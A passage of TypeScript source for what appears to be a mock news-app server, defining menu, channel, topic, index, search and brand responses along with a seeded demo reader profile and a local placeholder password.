                title: 'Nimbra Sport',
                url: `${origin}/media/live2/playlist.m3u8`,
              },
            ],
          },
          { title: 'Internasional', contents: [ch('185'), ch('9999')] },
          {
            title: 'Kanal',
            contents: [
              { id: '0', title: 'Home', url: '/channel/0' },
              ...[
                '102',
                '6',
                '40',
                '7',
                '8',
                '9',
                '52',
                '10',
                '160',
                '2',
                '3',
                'nusantara',
                '221',
                '268',
                '11',
              ].map(ch),
            ],
          },
          {
            title: 'Featured',
            contents: [
              ch('oase'),
              { title: 'Nimbra Files', url: '/featured/nimbra_files' },
              ch('3'),
              ch('2'),
              ch('grafis'),
              { id: '', title: 'Profile', url: '/profile/' },
            ],
          },
          {
            title: 'Index',
            contents: [
              { id: 'index-berita', title: 'Index Berita', url: '/index/0' },
              { id: 'index-most-view', title: 'Hot Issue', url: '/index-most-view' },
              { title: 'Berita Pilihan', url: '/index-berita-pilihan' },
            ],
          },
        ],
      };
    },

    /** Section page of `channel/{key}`; "0" is the front page. */
    channel(key: string): Ordered | undefined {
      if (key === '0') return frontPage();
      const c = channelByKey(key);
      // A channel marked as featured gives undefined here, and so a 404, even though it is in the
      // catalogue; menu() links such channels to /featured/ instead.
      return c && !c.featured ? channelPage(c) : undefined;
    },

    /** Section page of `featured/{key}`; the web form of a key (hyphens) is accepted too. */
    featured(key: string): Ordered | undefined {
      return featuredPage(key.replace(/-/g, '_'));
    },

    subchannel(id: number) {
      const found = subChannelById(id);
      if (!found) return undefined;
      const list = inSub(id);
      // Sub-channel 82 answers in the grouped shape, with the newest article under terbaru and the
      // others under sebelumnya, so clients meet both a record and a plain list. With one article,
      // sebelumnya is an empty list.
      const contents =
        id === 82 && list.length > 0
          ? ordered([
              ['terbaru', items(list.slice(0, 1))],
              ['sebelumnya', items(list.slice(1))],
            ])
          : items(list);
      // The bar shows the sub-channels of the parent channel, including the one being read.
      return { topbar: subBar(found.channel), contents };
    },

    topic(id: number) {
      const t = topicById(id);
      if (!t) return undefined;
      return {
        topic_id: t.id,
        topic_name: t.name,
        image: media(t.image),
        view_type: 'style_13',
        summary: t.summary,
        contents: items(onTopic(id)),
      };
    },

    topicDefault() {
      return {
        contents: RECOMMENDED_TOPICS.map(({ id, asText }) => {
          const t = topicById(id)!;
          // Some recommended topics send their id as text and others as a number, "12" against 12
          // for example, so a client has to compare ids without relying on the type.
          return {
            topic_id: asText ? String(t.id) : t.id,
            title: t.name,
            thumbnail: media(t.image, 'thumb'),
          };
        }),
      };
    },

    /** A topic entry as the followed-topics list shows it. */
    topicEntry(id: number) {
      const t = topicById(id);
      return t ? { topic_id: t.id, title: t.name, thumbnail: media(t.image, 'thumb') } : undefined;
    },

    /** `index/{channel}/{date}/{page}`: the seeded articles, dated on the day asked for. */
    datedIndex(channelKey: string, date: string, page: number) {
      const pool = channelKey === '0' ? NEWSROOM : inChannel(channelKey);
      // A channel from the bar with no articles still gets a page, with an empty list. Undefined,
      // and so a 404, is left for a key that is neither "0" nor in the bar and has no articles.
      if (channelKey !== '0' && !INDEX_CHANNELS.includes(channelKey) && pool.length === 0) {
        return undefined;
      }
      // Pages count from 0, so page 1 covers articles 8 to 15 of the pool.
      const start = page * INDEX_PAGE_SIZE;
      const slice = pool.slice(start, start + INDEX_PAGE_SIZE);
      // count is what remains after this page: with 20 articles, page 1 leaves 20 - 8 - 8 = 4.
      // Past the end the sum turns negative and is held at 0.
      return {
        topbar: {
          contents: [
            { title: 'All', url: '/index/0' },
            ...INDEX_CHANNELS.map((key) => ({
              title: channelByKey(key)!.name,
              url: `/index/${key}`,
            })),
          ],
        },
        date,
        contents: items(slice, date),
        count: Math.max(0, pool.length - start - slice.length),
      };
    },

    specialIndex(name: string): Ordered | undefined {
      // The name is matched with its index- prefix, as readSeed passes the whole path segment.
      // Other names fall through to undefined and become a 404.
      if (name === 'index-most-view') {
        return ordered([
          [
            'hari_ini',
            {
              title: 'Terpopuler Hari Ini',
              contents: hashes('a1b2c3', 'e5c7v9', 'm2b4n6', 's0b1c2', 'r1o2n3'),
            },
          ],
          [
            '2',
            {
              title: 'Terpopuler Sepekan',
              contents: hashes('b1o2l3', 'h4i5b6', 't1o2m3', 'p9w1e3', 'k3s5t7'),
            },
          ],
          [
            'dikomentari',
            { title: 'Paling Banyak Dikomentari', contents: hashes('a1b2c3', 'e5c7v9', 'b1o2l3') },
          ],
        ]);
      }
      if (name === 'index-berita-pilihan') {
        return ordered([
          [
            'pilihan',
            { title: 'Pilihan Redaksi', contents: hashes('n2k8m4', 'h7r2q9', 'q8z1x3', 'pd1k2s') },
          ],
          ['investigasi', { title: 'Investigasi', contents: items(inChannel('nimbra_files')) }],
          ['1', { title: 'Sorotan Daerah', contents: items(inChannel('nusantara')) }],
        ]);
      }
      return undefined;
    },

    detail(hash: string) {
      const a = articleByHash(hash);
      return a ? { contents: article(a) } : undefined;
    },

    search(keyword: string, page: number) {
      // Splitting on white space and dropping empty parts makes a keyword of spaces the same as an
      // empty one.
      const words = keyword.toLowerCase().split(/\s+/).filter(Boolean);
      // Without the check for no words, every() on an empty list would be true and an empty
      // keyword would match the whole newsroom.
      const hits =
        words.length === 0
          ? []
          : NEWSROOM.filter((a) => {
              // Words are found as parts of longer ones and in any order, so "rob jakarta" needs
              // both somewhere in the title, dateline, tags or paragraphs. Lower-casing both sides
              // makes case irrelevant.
              const text = [a.title, a.dateline, ...a.tags, ...a.paragraphs]
                .join(' ')
                .toLowerCase();
              return words.every((w) => text.includes(w));
            });
      const start = page * SEARCH_LIMIT;
      // total counts the hits on all pages, so a client can tell from total and limit whether more
      // follow; a page past the end has an empty list but the same total.
      return {
        keyword,
        total: hits.length,
        limit: SEARCH_LIMIT,
        contents: items(hits.slice(start, start + SEARCH_LIMIT)),
      };
    },

    brands() {
      return {
        contents: BRANDS.map((b) => ({
          brand_id: b.id,
          brand_name: b.name,
          logo_loc: `${origin}/media/logos/${b.logo}.png`,
          image_loc: media(b.image),
          news_total: brandArticles(b.id).length,
        })),
      };
    },

    brand(id: number) {
      const b = BRANDS.find((x) => x.id === id);
      if (!b) return undefined;
      const list = brandArticles(id);
      // Grouped brands answer with two keyed lists, the newest article and the others; the rest
      // send a flat list. A brand without articles still answers, with empty lists.
      const contents = b.grouped
        ? ordered([
            ['Terbaru', items(list.slice(0, 1))],
            ['Sebelumnya', items(list.slice(1))],
          ])
        : items(list);
      // An undefined topbar disappears from the JSON text, so a brand without related brands has
      // no such key at all.
      return {
        topbar:
          b.related.length > 0
            ? b.related.map((rid) => ({
                title: brandName(rid),
                url: `/velisto/get_by_brand/${rid}`,
              }))
            : undefined,
        contents,
      };
    },

    /** Profile of the seeded demo reader, as sign-in answers carry it. */
    demoProfile() {
      // DEMO_EMAIL is declared further down, which works because it is read when this method is
      // called, after the module has loaded.
      return { name: 'Pembaca Nimbra', email: DEMO_EMAIL, photo_url: avatar('pembaca.png') };
    },
  };
}

export const DEMO_EMAIL = 'pembaca@nimbra.test';
/**
 * The same name is written out in demoProfile above, so a change here has to be made there as
 * well.
 */
export const DEMO_NAME = 'Pembaca Nimbra';
/** Default password of the demo reader; a local stand-in only (see server/README.md). */
export const DEMO_PASSWORD_DEFAULT = 'rahasia123';

export { CHANNELS, TOPICS, BRANDS };
